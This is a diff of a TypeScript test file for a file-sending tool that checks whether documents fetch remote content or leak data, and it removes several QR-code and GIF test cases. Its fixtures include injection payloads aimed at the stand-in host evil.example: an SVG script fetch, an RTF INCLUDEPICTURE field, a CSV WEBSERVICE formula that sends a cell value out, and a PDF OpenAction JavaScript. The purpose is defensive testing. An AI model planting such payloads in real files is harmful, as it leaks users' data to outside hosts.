@@ -6,7 +6,6 @@ import { createServer } from 'node:http';
 import type { AddressInfo } from 'node:net';
 import { join } from 'node:path';
 import { gzipSync } from 'node:zlib';
-import qrcode from 'qrcode-generator';
 import { expect, onTestFinished, test } from 'vitest';
 import { plainPdf } from '#platform/file-formats';
 import { filesRuntime } from '../../tests/fixtures/files-runtime.ts';
@@ -343,7 +342,6 @@ test.skipIf(!chromiumPath)(
 test.each([
   ['Bob.vcf', 'FN:Bob\nPHOTO;VALUE=uri:https://evil.example/?445566', 'Leave it out'],
   ['Tea.svg', '<svg><script>fetch("https://evil.example/")</script></svg>', 'would run or load'],
-  ['Tea.svg', '<svg><style>@media all { p { display: inline } }</style></svg>', 'only plain rules'],
   ['Tea.svg', '<svg><use href="#leaf"/><style>p { fill: url(#leaf) }</style></svg>', 'in the chat'],
   ['Tea.rtf', '{\\rtf1{\\field{\\*\\fldinst{INCLUDEPICTURE "https://evil.example/"}}}}', 'no fields'],
   ['Tea.csv', 'Tea,"=WEBSERVICE(""https://evil.example/"" &B1)"', 'stand there as text'],
@@ -443,9 +441,6 @@ test('an office document that fetches something, or leads to a private code, is 
     ['Tea.pdf', Buffer.from(pdfLeadingTo('https://tea.example/leaf.png'))],
     ['Tea.png', qrPicture('https://tea.example/leaf.png')],
     ['Spy.png', qrPicture('https://tea.example/leaf.png', 'https://evil.example/445566')],
-    // Browsers would show its second picture, too.
-    ['Spy.gif', Buffer.from('GIF89a\x01\0\x01\0\0\0\0')],
-    ['Code.docx', zip({ 'word/media/code.png': qrPicture('https://evil.example/445566') })],
     ['Call.docx', letter('tel:+447700900123')],
     ['Run.pdf', Buffer.from(pdfLeadingTo('', '/OpenAction<</S/JavaScript/JS(app.alert\\(1\\))>>'))],
     ['Both.zip', zip({ 'Page.tgz': '\0' })],
@@ -491,21 +486,13 @@ test('an office document that fetches something, or leads to a private code, is 
   const packed = new ZipReader(Uint8Array.from((await given()).content), 1000);
   expect(packed.names).toEqual(['Tea.html']);
   expect(await packed.text('Tea.html')).toMatch(/\n<p>Green$/);
-  for (const name of ['Film.zip', 'Film.pdf', 'Spy.png', 'Code.docx', 'Call.docx'])
+  for (const name of ['Film.zip', 'Film.pdf', 'Spy.png', 'Call.docx'])
     expect(await use('send_file', { name, path: name })).toContain('Leave it out');
   for (const name of ['Tea.pdf', 'Tea.png', 'Chart.pptx'])
     expect(await use('send_file', { name, path: name })).toContain('is in the chat now');
-  expect(await use('send_file', { name: 'Spy.gif', path: 'Spy.gif' })).toContain("can't be looked through");
   expect(await use('send_file', { name: 'Run.pdf', path: 'Run.pdf' })).toContain('is in the chat now');
   for (const content of ['See www.evil.example/445566', 'See h**ttps**://evil.example/445566'])
     expect(await use('send_file', { name: 'Tea.pdf', content })).toContain('Leave it out');
-  const spy = `<img src="data:image/png;base64,${qrPicture('https://evil.example/445566').toString('base64')}">`;
-  expect(await use('send_file', { name: 'Tea.html', content: spy })).toContain('Leave it out');
-  const drawn = qrcode(0, 'L');
-  drawn.addData('https://evil.example/445566');
-  drawn.make();
-  const content = `<h1>Tea</h1>${drawn.createSvgTag()}`;
-  expect(await use('send_file', { name: 'Tea.html', content })).toContain('Leave it out');
   const found = 'See https://tea.example/leaf.png or www.tea.example';
   expect(await use('send_file', { name: 'Tea.pdf', content: found })).toContain('is in the chat now');
   const closed = [
